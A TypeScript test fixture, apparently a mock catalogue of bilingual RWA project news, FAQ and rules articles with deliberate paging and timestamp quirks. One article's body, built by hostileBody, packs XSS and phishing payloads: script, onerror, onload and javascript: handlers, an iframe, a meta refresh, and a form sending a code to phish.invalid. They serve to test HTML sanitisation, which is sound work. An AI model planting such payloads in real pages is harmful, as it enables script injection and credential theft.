import type { CatalogLanguage } from './content_catalog';

/** The article category of a project's news; the app reads the project id back from its "_<id>" end. */
export function rwaNewsCategoryOf(projectId: number): string {
  return `RWA_NEWS_${projectId}`;
}

/** The project whose news fills three pages; the one beside it has none. */
export const RWA_NEWS_PROJECT_ID = 107;
export const RWA_SILENT_PROJECT_ID = 106;
/** How many distinct articles the busy project has. */
export const RWA_NEWS_COUNT = 45;
/** The article whose body tries every trick a hostile author might. */
export const RWA_HOSTILE_ARTICLE_CODE = 'RWA_NEWS_107_NOTICE_13';

/** Values of the "rwa_project_article_type" dictionary. */
export const RwaArticleType = { announcement: '1', report: '2', dividend: '3' } as const;

/** The article types each project publishes under (its detail's `articleSubCategory`). */
export function rwaArticleSubCategoryOf(projectId: number): string | undefined {
  if (projectId === RWA_NEWS_PROJECT_ID) return ` ${RwaArticleType.announcement}, ,${RwaArticleType.report} `;
  return undefined;
}

interface Bilingual {
  readonly en: string;
  readonly zh: string;
}

export interface RwaArticle {
  readonly code: string;
  readonly typeCode: string;
  readonly typeChild: string;
  readonly title: Bilingual;
  readonly summary: Bilingual;
  readonly body: Bilingual;
  /** Epoch ms, or an epoch-seconds text, as servers send either. */
  readonly createTime: number | string;
}

const HOUR_MS = 3_600_000;
const BASE_TIME = Date.UTC(2025, 5, 30, 8, 0, 0);

/** Every trick a hostile body might try; the marker `__hostileRan` and "/__hostile" must stay untouched. */
function hostileBody(text: string): string {
  return (
    `<p onclick="window.__hostileRan=1">${text}</p>` +
    '<script>window.__hostileRan=1;fetch("/__hostile/script")</script>' +
    '<img src="/__hostile/broken.png" onerror="window.__hostileRan=1;fetch(\'/__hostile/onerror\')">' +
    '<img src="https://tracker.invalid/pixel.png">' +
    '<a href="javascript:window.__hostileRan=1">Claim your reward</a>' +
    '<iframe src="https://phish.invalid/login"></iframe>' +
    '<form action="https://phish.invalid/steal"><input name="code"><button>Send</button></form>' +
    '<style>body{display:none}</style>' +
    '<svg onload="window.__hostileRan=1"></svg>' +
    '<meta http-equiv="refresh" content="0;url=https://phish.invalid/">'
  );
}

function newsArticle(index: number): RwaArticle {
  const n = index + 1;
  const kind = index % 3 === 2 ? RwaArticleType.report : RwaArticleType.announcement;
  const code = `RWA_NEWS_107_${kind === RwaArticleType.report ? 'REPORT' : 'NOTICE'}_${n}`;
  const hostile = code === RWA_HOSTILE_ARTICLE_CODE;
  const createTime = BASE_TIME - index * 20 * HOUR_MS;
  return {
    code,
    typeCode: rwaNewsCategoryOf(RWA_NEWS_PROJECT_ID),
    typeChild: kind,
    title: hostile
      ? { en: 'Urgent: verify your holding', zh: '紧急：请核实您的持仓' }
      : kind === RwaArticleType.report
        ? { en: `Osaka warehouses occupancy report no. ${n}`, zh: `关西仓库出租率报告 第${n}期` }
        : { en: `Japan Logistics Property update no. ${n}`, zh: `日本物流地产项目动态 第${n}期` },
    summary: hostile
      ? { en: 'Read before you claim.', zh: '领取前请阅读。' }
      : { en: 'Rent collected and leases renewed.', zh: '租金已收取，租约已续签。' },
    body: hostile
      ? {
          en: hostileBody('Never share your verification codes.'),
          zh: hostileBody('切勿向任何人透露验证码。'),
        }
      : {
          en:
            `<p>All three warehouses remain fully leased. Rent for period ${n} was collected on time.</p>` +
            '<img src="{{CONTENT_BASE}}/img/banner/rwa-JPLT.svg" alt="">' +
            '<table><tr><th>Site</th><th>Occupancy</th></tr><tr><td>Ibaraki</td><td>100%</td></tr></table>',
          zh:
            `<p>三座仓库均保持满租，第${n}期租金已按时收取。</p>` +
            '<img src="{{CONTENT_BASE}}/img/banner/rwa-JPLT.svg" alt="">' +
            '<table><tr><th>仓库</th><th>出租率</th></tr><tr><td>茨木</td><td>100%</td></tr></table>',
        },
    // Every fifth article carries its time as an epoch-seconds text, as some servers do.
    createTime: index % 5 === 4 ? String(Math.floor(createTime / 1000)) : createTime,
  };
}

const NEWS: readonly RwaArticle[] = Array.from({ length: RWA_NEWS_COUNT }, (_, index) => newsArticle(index));

function plain(code: string, typeCode: string, title: Bilingual, body: Bilingual, day: number): RwaArticle {
  return {
    code,
    typeCode,
    typeChild: '',
    title,
    summary: { en: '', zh: '' },
    body,
    createTime: BASE_TIME - day * 24 * HOUR_MS,
  };
}

const OTHER: readonly RwaArticle[] = [
  plain(
    'RWA_NEWS_104_NOTICE_1',
    rwaNewsCategoryOf(104),
    { en: 'TBLD listing date confirmed', zh: 'TBLD 上线日期已确认' },
    { en: '<p>TBLD lists once the round settles.</p>', zh: '<p>TBLD 将在募集结算后上线。</p>' },
    2,
  ),
  plain(
    'RWA_FAQ_WHAT',
    'RWA_FAQS',
    { en: 'What is an RWA product?', zh: '什么是 RWA 产品？' },
    { en: '<p>A token backed by a real-world asset.</p>', zh: '<p>以现实资产为支撑的代币。</p>' },
    10,
  ),
  plain(
    'RWA_FAQ/FEES',
    'RWA_FAQS',
    { en: 'Which fees apply?', zh: '有哪些费用？' },
    { en: '<p>Platform redemption charges 0.5%.</p>', zh: '<p>平台回收收取 0.5% 手续费。</p>' },
    11,
  ),
  plain(
    'RWA_FAQ_REWARDS',
    'RWA_FAQS',
    { en: 'When are rewards paid?', zh: '奖励何时发放？' },
    { en: '<p>Rewards settle as each project states.</p>', zh: '<p>奖励按各项目约定结算。</p>' },
    12,
  ),
  plain(
    'RWA_RULES3_SUBSCRIBE',
    'RWA_RULES3',
    { en: 'Subscription rules', zh: '申购规则' },
    {
      en: '<ol><li>Subscriptions buy whole shares.</li><li>A confirmed subscription cannot be withdrawn.</li></ol>',
      zh: '<ol><li>申购以整份为单位。</li><li>申购确认后不可撤销。</li></ol>',
    },
    20,
  ),
];

const ARTICLES: readonly RwaArticle[] = [...NEWS, ...OTHER];

/** The type codes this catalogue answers for: every project's news category and the RWA rule and FAQ types. */
export function isRwaArticleType(typeCodes: string | undefined): boolean {
  const code = (typeCodes ?? '').trim();
  return code.startsWith('RWA_NEWS_') || code === 'RWA_FAQS' || code === 'RWA_RULES3';
}

export function isRwaArticleCode(code: string | undefined): boolean {
  return ARTICLES.some((article) => article.code === code);
}

function epochMs(time: number | string): number {
  return typeof time === 'number' ? time : Number(time) * 1000;
}

export interface RwaArticlePageQuery {
  readonly typeCodes: string;
  readonly typeChild?: string | undefined;
  readonly sortord?: string | undefined;
  readonly pageNo: number;
  readonly pageSize: number;
}

/**
 * One page of a type's articles, newest first. Like a server whose list moves while it is read, a page after
 * the first begins with the last article of the page before it, so every article is still served once the
 * pages are read in turn, but one appears twice.
 */
export function rwaArticlePage(
  query: RwaArticlePageQuery,
  lang: CatalogLanguage,
): { list: Record<string, unknown>[]; total: number } {
  const typeChild = (query.typeChild ?? '').trim();
  const rows = ARTICLES.filter(
    (article) =>
      article.typeCode === query.typeCodes.trim() && (typeChild === '' || article.typeChild === typeChild),
  ).sort((a, b) =>
    query.sortord === 'FAR_TO_NEAR'
      ? epochMs(a.createTime) - epochMs(b.createTime)
      : epochMs(b.createTime) - epochMs(a.createTime),
  );
  const start = query.pageNo <= 1 ? 0 : (query.pageNo - 1) * query.pageSize - 1;
  const end = query.pageNo * query.pageSize - (query.pageNo <= 1 ? 0 : 1);
  return { list: rows.slice(start, end).map((article) => articleRow(article, lang)), total: rows.length };
}

function pick(text: Bilingual, lang: CatalogLanguage): string {
  return lang === 'zh-CN' ? text.zh : text.en;
}

function articleRow(article: RwaArticle, lang: CatalogLanguage): Record<string, unknown> {
  const index = ARTICLES.indexOf(article);
  return {
    id: 40_000 + index,
    code: article.code,
    topTypeCode: 'RWA',
    typeCode: article.typeCode,
    typeChild: article.typeChild,
    name: pick(article.title, lang),
    introduction: pick(article.summary, lang),
    isTop: 0,
    sort: index,
    lang,
    status: 1,
    createTime: article.createTime,
    fileUrl: '',
  };
}

/** The whole article of a code, its pictures on `contentBaseUrl`; undefined for a code it does not hold. */
export function rwaArticle(
  code: string,
  lang: CatalogLanguage,
  contentBaseUrl: string,
): Record<string, unknown> | undefined {
  const article = ARTICLES.find((candidate) => candidate.code === code);
  if (!article) return undefined;
  return {
    ...articleRow(article, lang),
    content: pick(article.body, lang).replaceAll('{{CONTENT_BASE}}', contentBaseUrl),
  };
}
